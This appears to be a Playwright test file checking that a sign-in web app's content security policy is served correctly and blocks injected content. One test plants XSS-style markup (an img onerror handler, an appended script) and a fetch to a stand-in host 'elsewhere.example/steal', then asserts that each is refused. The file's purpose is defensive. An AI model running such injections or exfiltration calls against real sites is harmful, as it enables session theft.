import {
  headerPolicy,
  inlineScriptHashes,
  withContentSecurityPolicy,
} from '../../scripts/webPolicy.cjs';
import { expect, test, type Page } from '../test';

import { e2eEnv, SMS_CODE } from '../env';
import { enterNumberFromFrance, frenchNumber } from '../onboarding';
import { createUser, openSignedOut } from '../support';

/**
 * The page runs under a content security policy (a meta in the page and the server's header):
 * its own scripts only, the app's server the only place it talks to, frames and photos from the
 * server, no plug-ins, base address or forms, and nobody may frame it. The session token lives in
 * the page's storage, so a script slipped into the page must not run.
 */
test.use({ geolocation: { latitude: 51.5074, longitude: -0.1278 }, permissions: ['geolocation'] });

const directives = (policy: string) =>
  new Map(
    policy
      .split(';')
      .map((part) => part.trim().split(/\s+/))
      .filter(([name]) => name)
      .map(([name, ...sources]) => [name, sources] as const),
  );

const pageMeta = (page: Page) =>
  page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');

test('the app works under its policy: a returning person signs in by number and reaches the deck', async ({
  page,
  request,
}) => {
  const number = frenchNumber();
  await createUser(request, { mobile_number: `+33${number}` });

  const served = await page.goto('/');
  const header = directives(served?.headers()['content-security-policy'] ?? '');
  const api = new URL(e2eEnv.apiUrl).origin;
  // Its own scripts: the files it serves, and the page's start-up script by its hash.
  const hashes = inlineScriptHashes((await served?.text()) ?? '');
  expect(hashes).toHaveLength(1);
  expect(header.get('script-src')).toEqual(["'self'", ...hashes]);
  expect(header.get('connect-src')).toContain(api);
  expect(header.get('frame-src')).toEqual([api]);
  for (const name of ['object-src', 'base-uri', 'form-action', 'frame-ancestors']) {
    expect(header.get(name), name).toEqual(["'none'"]);
  }
  // The page carries the same policy, less what only a header can say.
  const meta = directives((await pageMeta(page)) ?? '');
  header.delete('frame-ancestors');
  expect(meta).toEqual(header);

  await openSignedOut(page);
  await enterNumberFromFrance(page, number);
  await page.getByTestId('verification-code').fill(SMS_CODE);
  await page.getByRole('button', { name: 'Confirm' }).click();
  await expect(page).toHaveTitle('Swipe');
  // A card with the person's photo, from the server.
  await expect(page.getByRole('heading', { name: /, \d+$/ }).first()).toBeVisible();
  await expect
    .poll(() =>
      page.evaluate(() =>
        [...document.images].some((image) => image.complete && image.naturalWidth > 0),
      ),
    )
    .toBe(true);
});

test('a script slipped into the page is refused, and so is a connection elsewhere', async ({
  page,
  policyViolations,
}) => {
  await openSignedOut(page);
  await expect(page.getByRole('button', { name: 'Continue with mobile number' })).toBeVisible();

  const outcome = await page.evaluate(async () => {
    const refused: string[] = [];
    document.addEventListener('securitypolicyviolation', (event) =>
      refused.push(event.effectiveDirective),
    );
    const marks = window as unknown as Record<string, unknown>;
    // Markup that carries a script, as an injection would put it into the page.
    const holder = document.createElement('div');
    holder.innerHTML = '<img src="x:" onerror="window.__injectedHandler = 1">';
    document.body.append(holder);
    const script = document.createElement('script');
    script.textContent = 'window.__injectedScript = 1;';
    document.body.append(script);
    let fetched = 'sent';
    await fetch('https://elsewhere.example/steal').catch(() => {
      fetched = 'refused';
    });
    await new Promise((done) => setTimeout(done, 300));
    return {
      ran: [marks.__injectedScript, marks.__injectedHandler],
      fetched,
      refused,
    };
  });

  expect(outcome.ran).toEqual([undefined, undefined]);
  expect(outcome.fetched).toBe('refused');
  expect(outcome.refused).toEqual(
    expect.arrayContaining(['script-src-elem', 'script-src-attr', 'connect-src']),
  );
  expect(policyViolations.map((found) => found.directive)).toEqual(
    expect.arrayContaining(['script-src-elem', 'connect-src']),
  );
  // Seen and expected: the app itself refused nothing.
  expect(
    policyViolations.filter(
      (found) => !/^(script-src-(elem|attr)|connect-src|img-src)$/.test(found.directive),
    ),
  ).toEqual([]);
  policyViolations.length = 0;
});

test('an inline script of the page runs once the build has hashed it; one added later does not', async ({
  page,
  policyViolations,
}) => {
  // A page as the build writes it, with an inline script of its own (the way an early start-up
  // script would come), served with the policy as our servers send it.
  const source = `<!doctype html><html><head><meta charset="utf-8" />
    <meta http-equiv="Content-Security-Policy" content="default-src 'none'" />
    <script>window.__hashed = 'ran';</script></head><body></body></html>`;
  const built = withContentSecurityPolicy(source, { API_URL: e2eEnv.apiUrl });
  const tampered = built.replace('</body>', "<script>window.__added = 'ran';</script></body>");
  await page.route('**/inline-check', (route) =>
    route.fulfill({
      contentType: 'text/html',
      headers: { 'content-security-policy': headerPolicy(built) },
      body: tampered,
    }),
  );
  await page.goto('/inline-check');
  const marks = await page.evaluate(() => {
    const found = window as unknown as Record<string, unknown>;
    return [found.__hashed, found.__added];
  });
  expect(marks).toEqual(['ran', undefined]);
  // Refused by both policies in force: the page's meta and the server's header.
  await expect
    .poll(() => policyViolations.map((found) => found.directive))
    .toEqual(['script-src-elem', 'script-src-elem']);
  policyViolations.length = 0;
});
